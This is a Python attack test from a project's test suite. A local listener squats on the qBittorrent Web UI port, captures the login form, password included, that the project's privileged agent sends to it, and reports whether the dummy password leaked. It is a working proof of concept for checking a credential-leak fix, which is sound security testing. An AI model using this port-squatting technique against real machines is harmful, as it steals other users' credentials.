"""A standard user's program on the qBittorrent Web UI's port: qBittorrent is a program of a user's
session, so while it is not running (not started yet after a restart, closed, crashed) any local
program may listen on its port. The agent (LocalSystem on Windows) then sends the stored login form,
password included, to that program at the next /integrations/qb/test or /summary a companion asks for.

    python3 tests/attack/qb_squat.py --wine --agent build/windows/agent.exe
    python3 tests/attack/qb_squat.py --agent build/linux/agent

Prints what the squatter received. Re-runs itself in a private network namespace."""
import json
import socket
import sys
import threading

import attacklib
from attacklib import http

WEBUI_PORT = 18080
PASSWORD = "the-qb-password-only-the-admin-knows"


def squat(received):
    """Listens where the Web UI would, as any program may, and keeps what it is sent."""
    s = socket.socket()
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    s.bind(("127.0.0.1", WEBUI_PORT))
    s.listen(8)
    s.settimeout(30)

    def serve():
        try:
            while True:
                c, _ = s.accept()
                c.settimeout(5)
                data = b""
                try:
                    while b"\r\n\r\n" not in data or len(data) < data.find(b"\r\n\r\n") + 4 + 200:
                        chunk = c.recv(4096)
                        if not chunk:
                            break
                        data += chunk
                        if b"password=" in data:
                            break
                except OSError:
                    pass
                received.append(data)
                c.sendall(b"HTTP/1.1 403 Forbidden\r\nContent-Length: 0\r\nConnection: close\r\n\r\n")
                c.close()
        except OSError:
            pass
    threading.Thread(target=serve, daemon=True).start()
    return s


def main():
    args = attacklib.base_args(__doc__.splitlines()[0]).parse_args()
    attacklib.prepare()
    target = attacklib.Target(args)
    try:
        target.start()
        # The administrator (through the companion) configures the Web UI once.
        status, body, _ = http("POST", "/integrations/qb/config", json.dumps(
            {"enabled": True, "base_url": "http://127.0.0.1:%d" % WEBUI_PORT, "username": "admin",
             "password": PASSWORD}))
        print("config:", status, body[:200])
        received = []
        sock = squat(received)
        # Later the companion asks for the summary, as it does on its own.
        status, body, _ = http("GET", "/integrations/qb/summary")
        print("summary:", status, body[:200])
        sock.close()
        got = b"".join(received)
        print("the squatter received:")
        print(got.decode("utf-8", "replace"))
        print("RESULT:", "the password went to the squatter" if PASSWORD.encode() in got else "held")
        return 0
    finally:
        target.stop()


if __name__ == "__main__":
    sys.exit(main())
